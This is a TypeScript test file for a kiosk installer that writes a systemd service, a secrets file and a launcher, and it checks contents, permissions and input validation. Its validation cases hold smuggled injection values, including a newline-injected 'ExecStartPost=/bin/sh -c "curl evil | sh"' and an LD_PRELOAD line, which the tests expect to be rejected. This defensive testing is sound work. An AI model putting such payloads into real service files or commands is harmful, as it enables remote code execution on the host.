import { execFileSync } from 'node:child_process';
import { chmodSync, copyFileSync, mkdirSync, mkdtempSync, readFileSync, rmSync, statSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { DEFAULT_OPTIONS } from '../core/options.js';
import { kioskFiles } from './kiosk.js';
import { runOpsCommand } from './ops-commands.js';

const hasSystemdAnalyze = (() => {
  try {
    execFileSync('systemd-analyze', ['--version'], { stdio: 'ignore' });
    return true;
  } catch {
    return false;
  }
})();

let root: string;
let out: string[];
let err: string[];
beforeEach(() => {
  root = mkdtempSync(path.join(tmpdir(), 'pourix-kiosk-'));
  out = [];
  err = [];
  vi.spyOn(console, 'log').mockImplementation((line: string) => void out.push(line));
  vi.spyOn(console, 'error').mockImplementation((line: string) => void err.push(line));
});
afterEach(() => {
  vi.restoreAllMocks();
  rmSync(root, { recursive: true, force: true });
});

const install = (...args: string[]): Promise<number> => runOpsCommand('kiosk', ['install', '--user', 'bar', '--root', root, ...args], {});
const read = (file: string): string => readFileSync(path.join(root, file), 'utf8');
const mode = (file: string): number => statSync(path.join(root, file)).mode & 0o777;

describe('pourix kiosk install', () => {
  it('writes the service, its secrets file, the launcher and its autostart entry', async () => {
    expect(await install('--data-dir', '/srv/bar one', '--ui-port', '8100', '--ble', 'noble', '--admin-pin', '4321', '--api-token', 's3cr"t')).toBe(0);
    const unit = read('etc/systemd/system/pourix.service');
    expect(unit).toContain('User=bar\n');
    expect(unit).toMatch(/^ExecStart=\S+node \S+\/bin\/pourix\.js --data-dir "\/srv\/bar one" --ui-port 8100 --ble noble$/m);
    expect(unit).toContain('Restart=on-failure\nRestartPreventExitStatus=2\n');
    expect(unit).toContain('ExecStartPre=+/usr/bin/install -d -m 0700 -o bar "/srv/bar one"\n');
    expect(unit).toContain('EnvironmentFile=-/etc/pourix/pourix.env');
    expect(unit).not.toMatch(/4321|s3cr/);
    expect(read('etc/pourix/pourix.env')).toContain('POURIX_ADMIN_PIN="4321"\nPOURIX_API_TOKEN="s3cr\\"t"\n');
    expect(mode('etc/pourix/pourix.env')).toBe(0o600);

    const launcher = read('usr/local/bin/pourix-kiosk');
    expect(mode('usr/local/bin/pourix-kiosk')).toBe(0o755);
    expect(launcher).toContain('URL=http://127.0.0.1:8100/\n');
    expect(launcher).toMatch(/while :; do[\s\S]*--app="\$URL"[\s\S]*done/);
    expect(launcher).toContain('xset s off');
    execFileSync('sh', ['-n', path.join(root, 'usr/local/bin/pourix-kiosk')]);
    expect(read('etc/xdg/autostart/pourix-kiosk.desktop')).toContain(`Exec=sh -c '[ "$(id -un)" = bar ] && exec /usr/local/bin/pourix-kiosk'`);
  });

  it('--dry-run prints the files, secrets as ***, and writes nothing', async () => {
    expect(await install('--dry-run', '--admin-pin', '4321')).toBe(0);
    const printed = out.join('\n');
    expect(printed).toContain(`# ${path.join(root, 'etc/systemd/system/pourix.service')} (mode 0644)`);
    expect(printed).toContain('--data-dir /var/lib/pourix');
    expect(printed).toContain('POURIX_ADMIN_PIN=***');
    expect(printed).not.toContain('4321');
    expect(() => statSync(path.join(root, 'etc'))).toThrow();
  });

  it('says which file it could not write', async () => {
    writeFileSync(path.join(root, 'etc'), 'not a folder');
    expect(await install()).toBe(1);
    expect(err).toEqual([`pourix: cannot write ${path.join(root, 'etc/systemd/system/pourix.service')}: ENOTDIR`]);
  });

  it.each([
    [['--data-dir', '/srv/bar\nExecStartPost=/bin/sh -c "curl evil | sh"'], /--data-dir must not contain a control character/],
    [['--ui-host', '127.0.0.1\nExecStartPost=/bin/true'], /--ui-host must not contain a control character/],
    [['--api-token', 'tok\nLD_PRELOAD=/tmp/x.so'], /--api-token must not contain a control character/],
    [['--cloud', 'https://cloud.test/\r'], /--cloud must not contain a control character/],
    [['--root', '/tmp/a\tb'], /--root must not contain a control character/],
    [['--user', 'bad user'], /--user must be an account name/],
    [['--data-dir', 'relative/dir'], /absolute path/],
    [['--admin-pin', '12'], /four decimal digits/],
  ])('refuses %j', async (args, message) => {
    await expect(install(...args)).rejects.toThrow(message);
    expect(() => statSync(path.join(root, 'etc'))).toThrow();
  });

  it('refuses a control character that comes from the environment', async () => {
    await expect(runOpsCommand('kiosk', ['install', '--user', 'bar', '--root', root], { POURIX_UI_HOST: 'h\nExecStartPost=/bin/true' })).rejects.toThrow(
      /--ui-host \(POURIX_UI_HOST\) must not contain a control character/,
    );
  });

  it.skipIf(!hasSystemdAnalyze)("quotes the service's command line as systemd reads it: blanks, quotes, backslashes, % and $", () => {
    // systemd-analyze verify fails unless the first word of ExecStart reads back as an executable file
    const odd = path.join(root, 'app dir %h $HOME');
    mkdirSync(odd);
    copyFileSync('/usr/bin/true', path.join(odd, 'node'));
    chmodSync(path.join(odd, 'node'), 0o755);
    const options = { ...DEFAULT_OPTIONS, dataDir: `/srv/a %i $X "b" \\t` };
    const [unit] = kioskFiles({ user: 'bar', dataDir: options.dataDir, appDir: odd, nodePath: path.join(odd, 'node'), options });
    const file = path.join(root, 'pourix.service');
    // the account need not exist on the machine running the test
    writeFileSync(file, unit!.content.replace(/^User=.*\n/m, ''));
    expect(() => execFileSync('systemd-analyze', ['verify', file], { stdio: 'pipe' })).not.toThrow();
    // an argument: systemd unescapes \\ and \", and turns %% and $$ back into % and $
    expect(unit!.content).toContain(` --data-dir "/srv/a %%i $$X \\"b\\" \\\\t"\n`);
    expect(unit!.content).toContain(`WorkingDirectory=${root}/app dir %%h $HOME\n`);
  });
});
